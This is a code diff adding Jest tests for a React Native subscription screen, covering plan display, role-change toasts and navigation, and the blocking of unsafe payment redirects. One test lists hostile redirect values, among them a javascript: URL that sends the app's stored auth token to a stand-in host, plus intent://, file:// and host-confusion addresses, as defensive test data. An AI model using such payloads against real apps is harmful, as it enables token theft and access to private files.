@@ -5,10 +5,17 @@ import React from 'react';
 import { SafeAreaProvider } from 'react-native-safe-area-context';
 
 import { PremiumScreen } from '@/components/premium/PremiumScreen';
+import { Toast } from '@/components/Toast';
 import { api } from '@/services/api';
 import type { User } from '@/services/records';
 
-const mockRouter = { replace: jest.fn(), push: jest.fn(), back: jest.fn(), canGoBack: jest.fn(() => true) };
+const mockRouter = {
+  replace: jest.fn(),
+  push: jest.fn(),
+  back: jest.fn(),
+  dismissTo: jest.fn(),
+  canGoBack: jest.fn(() => true),
+};
 const mockAuth: { user: User | null; token: string | null; signOut: jest.Mock } = {
   user: null,
   token: null,
@@ -105,6 +112,38 @@ describe('PremiumScreen plans', () => {
     expect(screen.getAllByText('✦ Mais Popular')).toHaveLength(1);
   });
 
+  it('shows plans with ids of any kind, and subscribes each with its id as sent', async () => {
+    signInAs('USER');
+    plansAnswer = () => ({
+      success: true,
+      plans: [
+        { id: { sku: 'vip-1' }, name: 'VIP Objeto', price: 10 },
+        { name: 'VIP Sem Id', price: 12 },
+        { id: true, price: 14 },
+      ],
+    });
+    await open();
+    expect(screen.queryByText('Nenhum plano disponível no momento.')).toBeNull();
+    expect(priceLabels()).toEqual(['R$ 10,00/mês', 'R$ 12,00/mês', 'R$ 14,00/mês']);
+    expect(screen.getByText('VIP Objeto')).toBeTruthy();
+
+    await fireEvent.press(screen.getByTestId('subscribe-#0'));
+    await fireEvent.press(screen.getByText('Pagar agora'));
+    await waitFor(() => expect(Linking.openURL).toHaveBeenCalled());
+    expect(subscribeCalls).toEqual([{ planId: { sku: 'vip-1' }, billingPeriod: 'monthly' }]);
+  });
+
+  it('marks only the plan being started when several have no id', async () => {
+    signInAs('USER');
+    plansAnswer = () => ({ success: true, plans: [{ name: 'Um', price: 1 }, { name: 'Dois', price: 2 }] });
+    jest.spyOn(api, 'post').mockImplementation((() => new Promise<unknown>(() => undefined)) as typeof api.post);
+    await open();
+    await fireEvent.press(screen.getByTestId('subscribe-#1'));
+    await fireEvent.press(screen.getByText('Pagar agora'));
+    expect(screen.getAllByTestId('subscribe-spinner')).toHaveLength(1);
+    expect(screen.getByText('Assinar Um')).toBeTruthy();
+  });
+
   it('falls back to the built-in plan when the plans cannot be loaded', async () => {
     plansAnswer = () => {
       throw failure(undefined);
@@ -182,6 +221,51 @@ describe('PremiumScreen corner button', () => {
     await fireEvent.press(screen.getByTestId('premium-back'));
     expect(mockRouter.back).toHaveBeenCalled();
     expect(mockAuth.signOut).not.toHaveBeenCalled();
+  });
+});
+
+describe('PremiumScreen after the account refresh', () => {
+  const becomes = async (role: string | undefined, focused = true) => {
+    mockNavigation.isFocused.mockReturnValue(focused);
+    mockAuth.user = { ...mockAuth.user, role };
+    await screen.rerender(ui());
+    await act(async () => undefined);
+  };
+
+  beforeEach(() => jest.spyOn(Toast, 'success').mockImplementation(() => undefined));
+  afterEach(() => mockNavigation.isFocused.mockReturnValue(true));
+
+  it('welcomes a non-member who became a member and opens the tabs, once', async () => {
+    signInAs('USER');
+    await open();
+    await becomes('VIP');
+    expect(Toast.success).toHaveBeenCalledWith('Assinatura ativada!', 'Boa leitura!');
+    expect(mockRouter.dismissTo).toHaveBeenCalledWith('/(tabs)');
+    // a later refresh with the same role says nothing again
+    mockAuth.user = { ...mockAuth.user, coins: 10 };
+    await screen.rerender(ui());
+    expect(Toast.success).toHaveBeenCalledTimes(1);
+    expect(mockRouter.dismissTo).toHaveBeenCalledTimes(1);
+  });
+
+  it.each([
+    ['a refresh that leaves the role as it was', 'USER', 'USERS', true],
+    ['a member who was one already', 'VIP', 'staff', true],
+    ['a membership that arrives while another screen is on top', 'USER', 'VIP', false],
+  ])('says nothing and stays for %s', async (_label, before, after, focused) => {
+    signInAs(before);
+    await open();
+    await becomes(after, focused);
+    expect(Toast.success).not.toHaveBeenCalled();
+    expect(mockRouter.dismissTo).not.toHaveBeenCalled();
+    expect(mockRouter.replace).not.toHaveBeenCalled();
+  });
+
+  it('says nothing to a visitor who signs in as a member elsewhere', async () => {
+    await open();
+    signInAs('VIP');
+    await screen.rerender(ui());
+    expect(Toast.success).not.toHaveBeenCalled();
   });
 });
 
@@ -271,6 +355,30 @@ describe('PremiumScreen subscribing', () => {
     await fireEvent.press(within(dialog).getByText('OK'));
     expect(screen.queryByTestId('premium-dialog')).toBeNull();
     expect(Linking.openURL).not.toHaveBeenCalled();
+    expect(screen.getByTestId('subscribe-vip').props.accessibilityState.disabled).toBe(false);
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.example/?t="+localStorage.getItem("@VelundaApp:token"))', 'javascript'],
+    ['intent://pay#Intent;scheme=http;package=evil;end', 'intent'],
+    ['file:///data/data/com.velunda.app/shared_prefs/x.xml', 'file'],
+    ['https://pay.example\\@evil.example/x', 'https'],
+    ['//evil.example/pay', 'sem esquema'],
+  ])('never hands %s to the browser: it shows the start error and logs it', async (redirectUrl, scheme) => {
+    signInAs('USER');
+    subscribeAnswer = () => ({ success: true, redirectUrl });
+    await open();
+    await fireEvent.press(screen.getByTestId('subscribe-vip'));
+    await fireEvent.press(screen.getByText('Pagar agora'));
+    const dialog = await screen.findByTestId('premium-dialog', {}, { timeout: 2000 });
+    expect(within(dialog).getByText('Erro ao iniciar o pagamento.')).toBeTruthy();
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    expect(console.error).toHaveBeenCalledWith(
+      'Erro ao iniciar pagamento:',
+      expect.objectContaining({ message: expect.stringContaining(`(${scheme})`) }),
+    );
+    // the address itself stays out of the log
+    expect(JSON.stringify(jest.mocked(console.error).mock.calls)).not.toContain(redirectUrl.slice(6, 30));
     expect(screen.getByTestId('subscribe-vip').props.accessibilityState.disabled).toBe(false);
   });
 });
